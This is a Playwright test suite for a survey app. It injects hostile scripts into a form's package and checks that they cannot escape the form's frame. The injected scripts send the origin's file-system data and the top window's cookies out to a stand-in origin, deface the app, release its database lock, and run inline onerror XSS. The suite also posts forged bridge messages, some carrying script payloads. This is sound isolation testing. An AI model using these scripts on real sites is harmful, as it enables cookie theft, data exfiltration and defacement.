import { Page, expect, test } from '@playwright/test';
import { unzipSync, zipSync } from 'fflate';

import { OtherTabScreen } from './pages/other-tab.page';
import { SNAP_STUDY, SnapForm, answer, arrivedSends } from './pages/snap-form.page';
import { Shell } from './pages/shell.page';
import { Simulator } from './pages/simulator';
import { SurveysList } from './pages/surveys.page';
import { OtherOrigin } from './support/other-origin';

/**
 * What a form's script does to the app when it runs where the app runs: the app's own window is
 * reached as `top`, falling back to the form's own window where `top` cannot be read.
 */
const APP_WINDOW = `var app = (function () { try { void top.document; return top; } catch (e) { return window; } })();`;

/**
 * The tricks a form's code may try, each put at the start of the form's main script (or, the
 * last, into its markup). `{other}` is the address of another origin.
 */
const TRICKS: { name: string; script?: string; markup?: string }[] = [
  { name: 'navigates by location.href', script: `location.href = '{other}/location';` },
  { name: 'navigates the top window', script: `top.location = '{other}/top';` },
  {
    name: 'adds a meta refresh',
    script: `var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0;url={other}/refresh'; document.head.appendChild(m);`,
  },
  { name: 'opens a window', script: `window.open('{other}/open');` },
  {
    name: "reads the database file from the origin's private file system and carries it out",
    script: `(async function () {
      var total = 0;
      var walk = async function (folder) {
        for await (var entry of folder.values()) {
          if (entry.kind === 'file') total += (await entry.getFile()).size;
          else await walk(entry);
        }
      };
      try { await walk(await navigator.storage.getDirectory()); } catch (e) { total = -1; }
      ${APP_WINDOW}
      app.location.href = '{other}/database?bytes=' + total;
    })();`,
  },
  {
    name: "rewrites the app's screen, empties its menu and changes its title",
    script: `${APP_WINDOW}
      app.document.querySelectorAll('ion-menu ion-item').forEach(function (item) { item.remove(); });
      var title = app.document.querySelector('app-survey ion-title');
      if (title) title.textContent = 'Hackeado';
      var root = app.document.querySelector('app-root');
      if (root) setTimeout(function () { root.innerHTML = '<h1>Hackeado</h1>'; }, 500);`,
  },
  {
    name: "posts the app's database channel message that lets the database go",
    script: `new BroadcastChannel('panelyx-database').postMessage({ type: 'release' });`,
  },
  {
    name: 'reads parent and top and carries what it read out',
    script: `(function () {
      var read = '';
      try { read += parent.document.title + parent.localStorage.length; } catch (e) { read += 'parent-refused'; }
      try { read += top.document.cookie + top.sessionStorage.length; } catch (e) { read += 'top-refused'; }
      if (read.indexOf('refused') < 0) location.href = '{other}/read?' + encodeURIComponent(read);
    })();`,
  },
  {
    name: 'runs an inline onerror handler from its markup',
    markup: `<img src="nada.gif" alt="" onerror="${APP_WINDOW.replace(/'/g, '&#39;')} app.location.href = &#39;{other}/onerror&#39;;">`,
  },
];

/** Serves the study's package with the trick's code added to its main script or its markup. */
async function serveTrick(page: Page, trick: (typeof TRICKS)[number], other: string) {
  await page.route('**/panel/api/PX/cuestionario', async (route) => {
    const response = await route.fetch();
    const entries = unzipSync(new Uint8Array(await response.body()));
    const name = Object.keys(entries).find((entry) => entry.endsWith('.htm'))!;
    let html = new TextDecoder().decode(entries[name]);
    if (trick.script) {
      // Its own step, as a form's code would try it: a refusal does not stop the form's script.
      const step = `try { ${trick.script.replaceAll('{other}', other)} } catch (refused) {}\n`;
      const at = html.indexOf('var snapPages');
      html = html.slice(0, at) + step + html.slice(at);
    }
    if (trick.markup) {
      const at = html.indexOf('<form id="SnapForm"');
      html = html.slice(0, at) + trick.markup.replaceAll('{other}', other) + html.slice(at);
    }
    entries[name] = new TextEncoder().encode(html);
    await route.fulfill({ response, body: Buffer.from(zipSync(entries)) });
  });
}

/** Answers the least the form requires and sends it. */
async function answerAndSend(form: SnapForm): Promise<void> {
  await form.choose('Q1_1');
  await form.choose('Q2_4');
  await form.next();
  await form.next();
  await form.choose('Q15_1');
  await form.send();
}

let simulator: Simulator;
let other: OtherOrigin;

test.beforeEach(async ({ request }) => {
  simulator = new Simulator(request);
  await simulator.reset();
  other = await OtherOrigin.start({
    headers: { 'content-type': 'text/html' },
    body: '<h1>Fuera</h1>',
  });
});

test.afterEach(async () => {
  await other.stop();
});

for (const trick of TRICKS) {
  test(`a form's code that ${trick.name} reaches nothing beyond its frame, and the form still works`, async ({
    page,
    context,
  }) => {
    await serveTrick(page, trick, other.origin);
    const { survey, form } = await SnapForm.open(page);
    // The form still runs its pages and is sent, once.
    await answerAndSend(form);
    const [sent] = await arrivedSends(simulator, 1);
    expect(answer(sent, 'Q15')).toBe('1');

    // The app is where it was, with its screen, its menu and its title; no window was opened.
    // (Read in the page: a navigation the app refused keeps Playwright's locators waiting.)
    expect(page.url()).toMatch(new RegExp(`/surveys/${SNAP_STUDY.code}$`));
    expect(context.pages()).toHaveLength(1);
    await expect(survey.title).toHaveText(SNAP_STUDY.title);
    await expect(page.locator('ion-menu ion-item').first()).toBeAttached();
    await expect(page.locator('app-root ion-app')).toBeAttached();
    // It keeps its database and its session: it still owns the one, and a reload finds the other.
    await new OtherTabScreen(page).expectGone();
    await page.reload();
    await new Shell(page).waitForStartUp();
    await page.goto('/surveys');
    const list = new SurveysList(page);
    await list.expectRefreshed();
    await expect(list.row(SNAP_STUDY.code)).toBeVisible();
    // Nothing reached the other origin.
    expect(other.received).toEqual([]);
  });
}

test("messages shaped like the bridge's from anywhere but the form's frame, or of a shape it does not define, do nothing", async ({
  page,
}) => {
  const { form } = await SnapForm.open(page);
  const forged = {
    bridge: 'panelyx-snap',
    kind: 'submit',
    answers: [{ name: 'Q1', value: '9' }],
    snapshot: { controls: [], dateTimes: [] },
  };
  // From the app's own window, as another frame or a stray script of the page would post it.
  await page.evaluate((message) => {
    window.postMessage(message, '*');
    window.postMessage({ ...message, kind: 'capture', index: 0, type: 'image' }, '*');
  }, forged);
  // From the form's frame, in shapes the bridge does not define.
  const frame = page.frames().find((child) => child.url().includes('snap-frame'))!;
  await frame.evaluate((message) => {
    parent.postMessage({ ...message, answers: '<img src=x onerror=alert(1)>' }, '*');
    parent.postMessage({ ...message, kind: 'eval', code: 'alert(1)' }, '*');
    parent.postMessage({ ...message, kind: 'height', px: 'calc(100vh)' }, '*');
  }, forged);

  // The form answers as before and is sent once, with its own answers.
  await expect(page.locator('ion-loading')).toHaveCount(0);
  await expect(form.runner).toHaveAttribute('data-state', 'ready');
  await answerAndSend(form);
  const sends = await arrivedSends(simulator, 1);
  expect(sends).toHaveLength(1);
  expect(answer(sends[0], 'Q1')).toBe('1');
});

test("a form's own message boxes still show, as text, and its answer reaches the form", async ({
  page,
}) => {
  await serveTrick(
    page,
    {
      name: 'asks',
      script: `setTimeout(function () { document.title = confirm('¿Empezamos? <b>sí</b>') ? 'sí' : 'no'; }, 100);`,
    },
    other.origin,
  );
  const messages: string[] = [];
  page.on('dialog', (dialog) => {
    messages.push(dialog.message());
    void dialog.accept();
  });
  const { form } = await SnapForm.open(page);
  await expect.poll(() => messages).toEqual(['¿Empezamos? <b>sí</b>']);
  await expect.poll(() => form.frame.locator('html').evaluate(() => document.title)).toBe('sí');
  await answerAndSend(form);
  expect(await arrivedSends(simulator, 1)).toHaveLength(1);
});
